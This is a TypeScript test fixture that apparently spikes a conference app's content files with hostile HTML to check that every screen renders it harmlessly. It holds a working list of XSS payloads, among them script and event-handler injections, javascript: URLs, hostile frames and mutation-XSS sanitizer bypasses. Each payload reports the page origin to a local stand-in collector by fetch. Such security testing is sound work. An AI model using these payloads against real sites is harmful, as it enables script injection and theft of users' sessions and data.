/**
 * Hostile content kept as data: payloads, the fields they go into, and the documents of the
 * data folder that frames point at. Every payload would set `top.__pwned` (and a stored
 * value, and a report to the collector with its origin) if it ran as the app.
 */
import { readFileSync } from 'node:fs';

/** Reports reach this address; the tests answer it themselves, so nothing listens there. */
export const collector = 'http://127.0.0.1:4599';
/** Shown by every spiked field, so that a screen is seen to show the payloads. */
export const marker = 'hostilemark';

/**
 * What a payload's script does: everything a stolen origin would allow. It reports the
 * document's own origin ("null" in a sandbox), not its address's, which `location` gives.
 */
const attack = (name: string) =>
  `try{top.__pwned='${name}'}catch(e){}` +
  `try{localStorage.setItem('__pwned','${name}')}catch(e){}` +
  `fetch('${collector}/report?from=${name}&origin='+encodeURIComponent(self.origin),{mode:'no-cors'})`;

/**
 * One of each kind of payload; each in every field at once. The marker and the outside link
 * come first: a payload that leaves its tags open may swallow what follows it.
 */
export const payloads: ReadonlyArray<readonly [name: string, html: string]> = [
  ['marker', `<b>${marker}</b>`],
  ['link that leaves the app', `<a class="hostile-away" href="//127.0.0.1:4599/away">away</a>`],
  ['script', `<script>${attack('script')}</script>`],
  ['image error handler', `<img src="x:" onerror="${attack('img-onerror')}">`],
  ['SVG load handler', `<svg onload="${attack('svg-onload')}"><circle r="1"/></svg>`],
  ['SVG script', `<svg><script>${attack('svg-script')}</script></svg>`],
  [
    'toggle handler',
    `<details open ontoggle="${attack('ontoggle')}"><summary>s</summary></details>`,
  ],
  [
    'javascript: link',
    `<a class="hostile-script-link" href="javascript:${attack('js-link')}">js</a>`,
  ],
  [
    'frame with its own document',
    `<iframe srcdoc="<script>${attack('srcdoc')}</script>"></iframe>`,
  ],
  ['frame of a data-folder HTML file', '<iframe src="documents/hostile.html"></iframe>'],
  ['frame of a data-folder SVG file', '<iframe src="img/hostile.svg"></iframe>'],
  [
    "frame that asks for the app's origin",
    '<iframe sandbox="allow-scripts allow-same-origin allow-top-navigation" src="documents/hostile.html"></iframe>',
  ],
  [
    'data: frame',
    `<iframe src="data:text/html,<script>${attack('data-frame')}</script>"></iframe>`,
  ],
  [
    'object and embed',
    '<object data="img/hostile.svg" type="image/svg+xml"></object><embed src="documents/hostile.html">',
  ],
  ['SVG file as a picture', '<img src="img/hostile.svg" alt="">'],
  [
    'mutation through MathML',
    `<math><mtext><table><mglyph><style><img src="x:" onerror="${attack('mxss')}">`,
  ],
  [
    'mutation through noscript',
    `<noscript><p title="</noscript><img src=x: onerror=${attack('noscript')}>"></p></noscript>`,
  ],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${attack('meta')}">`],
  ['base address', `<base href="${collector}/base/">`],
  [
    'form action',
    `<form><button formaction="javascript:${attack('formaction')}">go</button></form>`,
  ],
];

const spiked = (value: unknown) =>
  `${typeof value === 'string' ? value : ''} ${payloads.map(([, html]) => html).join('')}`;

/** The data-folder files that frames point at, as an uploader would publish them. */
export const hostileFiles: Record<string, { type: string; body: string }> = {
  'documents/hostile.html': {
    type: 'text/html; charset=utf-8',
    body: `<!DOCTYPE html><p>${marker}</p><script>${attack('html-file')}</script>`,
  },
  'img/hostile.svg': {
    type: 'image/svg+xml',
    body: `<svg xmlns="http://www.w3.org/2000/svg" onload="${attack('svg-file-onload')}"><script>${attack('svg-file')}</script><text y="20">${marker}</text></svg>`,
  },
  // The external page's document, which the app fetches and shows as rich text.
  'documents/feedback.html': {
    type: 'text/html; charset=utf-8',
    body: `<p>${spiked('Feedback')}</p>`,
  },
};

type Json = Record<string, unknown>;

/** Which records of a file carry payloads: enough for every screen to show some. */
type Pick = (record: Json, index: number) => boolean;

const shipped = (name: string): Json[] | Json =>
  JSON.parse(readFileSync(`www/model/${name}`, 'utf8'));

const firstDay = 'Sun';
const sessionsOfDay = (shipped('sessions.json') as Json[]).filter((s) => s.day === firstDay);
const abstractsOfDay = new Set(
  sessionsOfDay.flatMap((s) => ((s.presentations as Json[] | undefined) ?? []).map((p) => p.id)),
);

/** Delegates, which the demo content has none of. */
const delegates: Json[] = [1, 2].map((n) => ({
  id: `delegate-${n}`,
  givenName: `Given${n}`,
  familyName: `Family${n}`,
  description: `Delegate ${n}`,
  email: `d${n}@example.org`,
  phone: '',
  sessions: [{ id: sessionsOfDay[0]!.id, name: 'A session' }],
  delegates: ['Delegates'],
}));

/** Every field that a screen shows of the content, by file and path ("[]" for each of a list). */
export const fields: ReadonlyArray<readonly [file: string, path: string, picked: Pick]> = [
  ...(['name', 'location', 'description', 'strapline', 'footer'] as const).map(
    (path) => ['sessions.json', path, (s: Json) => s.day === firstDay] as const,
  ),
  ...['chairs', 'keynote', 'speakers', 'panel'].flatMap((group) =>
    ['name', 'affiliation'].map(
      (part) => ['sessions.json', `${group}[].${part}`, (s: Json) => s.day === firstDay] as const,
    ),
  ),
  ['sessions.json', 'presentations[].name', (s: Json) => s.day === firstDay],
  ...['name', 'authors', 'affiliations', 'abstract', 'description', 'location'].map(
    (path) => ['abstracts.json', path, (a: Json) => abstractsOfDay.has(a.id)] as const,
  ),
  ...['presenters[].name', 'presenters[].affiliation'].map(
    (path) => ['abstracts.json', path, (a: Json) => abstractsOfDay.has(a.id)] as const,
  ),
  ...['title', 'givenName', 'familyName', 'affiliation', 'biography'].map(
    (path) => ['biographies.json', path, () => true] as const,
  ),
  ...['givenName', 'familyName', 'description', 'sessions[].name'].map(
    (path) => ['delegates.json', path, () => true] as const,
  ),
  ...['name', 'description', 'list[].name', 'list[].description', 'gallery[].caption'].map(
    (path) => ['content.json', path, () => true] as const,
  ),
  ['home.json', 'caption', () => true],
  ...['name', 'description', 'logo.caption'].map(
    (path) => ['sponsorsExhibitors.json', path, () => true] as const,
  ),
  ...['name', 'description', 'defaultText'].map(
    (path) => ['socialMedia.json', path, () => true] as const,
  ),
  ...['statuses[].text', 'statuses[].user.name'].map(
    (path) => ['twitter', path, () => true] as const,
  ),
];

/** Puts the payloads into the field at `path` of `record`; lists it passes through must exist. */
function spikePath(record: Json, path: string): void {
  const [head, ...rest] = path.split('.');
  const list = head!.endsWith('[]');
  const name = list ? head!.slice(0, -2) : head!;
  if (rest.length === 0) {
    record[name] = spiked(record[name]);
    return;
  }
  const inner = record[name];
  const within = list ? (Array.isArray(inner) ? inner : []) : inner ? [inner] : [];
  for (const item of within as Json[]) spikePath(item, rest.join('.'));
}

/** A file with every one of its fields spiked in the records they pick. */
export function spikeFile(file: string, content: Json[] | Json): Json[] | Json {
  const copy = structuredClone(content);
  const records = Array.isArray(copy) ? copy : [copy];
  for (const [fieldFile, path, picked] of fields) {
    if (fieldFile !== file) continue;
    records.forEach((record, index) => {
      if (picked(record, index)) spikePath(record, path);
    });
  }
  return copy;
}

/** What the demo content lacks for every screen to show something: delegates and sponsors. */
const completions: Record<string, (content: Json[]) => Json[]> = {
  'delegates.json': () => delegates,
  'filters.json': (filters) => [
    ...filters,
    { name: 'delegates', values: ['Delegates'], current: 'Delegates' },
  ],
  'content.json': (pages) => [
    ...pages,
    { id: 'sponsors-0', page: 'sponsors', type: 'general', name: 'Sponsors', description: '' },
  ],
  'sponsorsExhibitors.json': (records) =>
    records.map((record) => ({ ...record, sponsor: true, exhibitor: true, headline: true })),
};

/** The content files as the hostile content set holds them. */
export function hostileModel(name: string): Json[] | Json {
  const complete = completions[name];
  const content = complete
    ? complete(name === 'delegates.json' ? [] : (shipped(name) as Json[]))
    : shipped(name);
  return spikeFile(name, content);
}

/** The first spiked session and one of its presentations, for the screens that show one. */
export const spikedSession = sessionsOfDay.find(
  (s) => s.type === 'standard' && ((s.presentations as Json[] | undefined) ?? []).length > 0,
)!;
export const spikedAbstract = ((spikedSession.presentations as Json[])[0]!.id as string)!;
